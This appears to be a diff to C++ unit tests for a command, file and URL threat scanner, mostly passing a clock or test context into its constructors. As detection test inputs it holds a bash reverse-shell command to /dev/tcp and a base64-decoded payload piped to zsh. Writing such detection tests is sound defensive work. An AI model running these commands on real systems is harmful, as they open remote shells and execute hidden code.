@@ -6,6 +6,7 @@
 #include <string>
 #include <vector>
 
+#include "common/clock.hpp"
 #include "common/crypto.hpp"
 #include "common/json_text.hpp"
 #include "common/log.hpp"
@@ -107,7 +108,8 @@ TEST(CommandScreenTest, DangerousCommandTable) {
       {{"echo", "aGk=", "|", "base64", "--decode", "|", "zsh"},
        {"Base64-decoded command piped to shell", "Obfuscated payload execution"}},
   };
-  auto scanner = InputScanner::without_memory();
+  common::ManualClock clock;
+  auto scanner = InputScanner::without_memory(clock);
   for (const auto& c : cases) {
     const ScanResult result = scanner.scan_command(c.words);
     EXPECT_EQ(result.threats, c.findings) << ::testing::PrintToString(c.words);
@@ -119,7 +121,8 @@ TEST(CommandScreenTest, DangerousCommandTable) {
 }
 
 TEST(CommandScreenTest, CountersCountScreeningsNotFindings) {
-  auto scanner = InputScanner::without_memory();
+  common::ManualClock clock;
+  auto scanner = InputScanner::without_memory(clock);
   EXPECT_EQ(common::dumps(scanner.get_stats()), R"({"total_scans": 0, "total_blocked": 0, "block_rate": 0.0})");
   scanner.scan_command({"bash", "-i", ">&", "/dev/tcp/h/1", "0>&1"});
   EXPECT_EQ(common::dumps(scanner.get_stats()), R"({"total_scans": 1, "total_blocked": 1, "block_rate": 100.0})");
@@ -132,7 +135,8 @@ TEST(CommandScreenTest, CountersCountScreeningsNotFindings) {
 TEST(CommandScreenTest, MemoryFindingComesLastAndItsFailuresAreIgnored) {
   auto memory = std::make_shared<FakeMemory>();
   memory->needle = "harmless-looking";
-  InputScanner scanner(memory);
+  oxlan::testing::FakeWorld world(oxlan::testing::test_home());
+  InputScanner scanner(world.context(), memory);
   ScanResult result = scanner.scan_command({"Run", "HARMLESS-looking", "tool"});
   EXPECT_EQ(result.threats, Findings{"Known threat pattern: known-content"});
   EXPECT_EQ(result.threat_level, ThreatLevel::kMalicious);
@@ -152,7 +156,8 @@ TEST(CommandScreenTest, MemoryFindingComesLastAndItsFailuresAreIgnored) {
 }
 
 TEST(CommandScreenTest, HugeHostileCommandsAreScreened) {
-  auto scanner = InputScanner::without_memory();
+  common::ManualClock clock;
+  auto scanner = InputScanner::without_memory(clock);
   // Millions of partial matches: a search in quadratic time would not end, and one that gives
   // up at its match limit would miss what comes at the very end.
   const std::size_t size = 4 * 1024 * 1024;
@@ -189,7 +194,8 @@ class FileScreenTest : public ::testing::Test {
  protected:
   TempDir dir_;
   std::shared_ptr<FakeMemory> memory_ = std::make_shared<FakeMemory>();
-  InputScanner scanner_{memory_};
+  oxlan::testing::FakeWorld world_{oxlan::testing::test_home()};
+  InputScanner scanner_{world_.context(), memory_};
 };
 
 TEST_F(FileScreenTest, MissingFileIsBlockedCountedAndLogged) {
@@ -279,7 +285,8 @@ TEST_F(FileScreenTest, FifoIsRefusedAndNotReadForTheLookup) {
 
 TEST(UrlScreenTest, OnlyUnsafeUrlsCountAndLog) {
   const common::LogCapture logs;
-  auto scanner = InputScanner::without_memory();
+  common::ManualClock clock;
+  auto scanner = InputScanner::without_memory(clock);
   EXPECT_TRUE(scanner.scan_url("https://example.com").is_safe());
   EXPECT_EQ(scanner.total_blocked(), 0);
   EXPECT_FALSE(logs.contains("FLAGGED"));
@@ -301,7 +308,7 @@ TEST(DefaultMemoryTest, ScannerUsesTheUsersSignatureStore) {
     signature.source_node = "test";
     store.add_signature(signature);
   }
-  // Handed the world, or taking the process's own (whose HOME is the same folder here).
+  // Handed the world, or a null memory, which stands for the same default store.
   const auto finds_it = [](InputScanner scanner) {
     ASSERT_NE(scanner.memory(), nullptr);
     ASSERT_NE(scanner.threat_db(), nullptr);
@@ -309,7 +316,7 @@ TEST(DefaultMemoryTest, ScannerUsesTheUsersSignatureStore) {
     EXPECT_EQ(result.threats, Findings{"Known threat pattern: Test pattern"});
   };
   finds_it(InputScanner(world.context()));
-  finds_it(InputScanner());
+  finds_it(InputScanner(world.context(), std::shared_ptr<SignatureMemory>()));
 }
 
 }  // namespace
